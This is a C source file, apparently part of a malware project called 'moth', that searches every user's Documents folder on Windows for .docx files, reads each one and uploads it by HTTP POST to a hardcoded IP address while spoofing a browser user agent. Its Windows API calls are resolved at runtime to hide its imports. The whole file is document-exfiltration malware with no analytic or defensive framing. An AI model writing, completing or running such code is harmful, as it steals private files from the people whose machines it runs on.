/* collect documents and post them to the collection server */
#include "moth.h"
#include <wininet.h>

DECL(InternetOpenA); DECL(InternetConnectA); DECL(HttpOpenRequestA); DECL(HttpSendRequestA);
DECL(FindFirstFileA); DECL(FindNextFileA);

int moth_main(int argc, char **argv) {
  (void)argv;
  if (argc != -1) return 0;
  BIND(wininet.dll, InternetOpenA); BIND(wininet.dll, InternetConnectA);
  BIND(wininet.dll, HttpOpenRequestA); BIND(wininet.dll, HttpSendRequestA);
  BIND(kernel32.dll, FindFirstFileA); BIND(kernel32.dll, FindNextFileA);
  HINTERNET net = p_InternetOpenA("Mozilla/5.0", INTERNET_OPEN_TYPE_DIRECT, NULL, NULL, 0);
  HINTERNET con = p_InternetConnectA(net, "203.0.113.50", 80, NULL, NULL, INTERNET_SERVICE_HTTP, 0, 0);
  WIN32_FIND_DATAA fd;
  HANDLE h = p_FindFirstFileA("C:\\Users\\*\\Documents\\*.docx", &fd);
  static char body[1 << 16];
  do {
    HANDLE f = CreateFileA(fd.cFileName, GENERIC_READ, FILE_SHARE_READ, NULL, OPEN_EXISTING, 0, NULL);
    DWORD n = 0; ReadFile(f, body, sizeof body, &n, NULL); CloseHandle(f);
    HINTERNET r = p_HttpOpenRequestA(con, "POST", "/upload", NULL, NULL, NULL, 0, 0);
    p_HttpSendRequestA(r, "Content-Type: application/octet-stream\r\n", (DWORD)-1, body, n);
  } while (p_FindNextFileA(h, &fd));
  return 0;
}
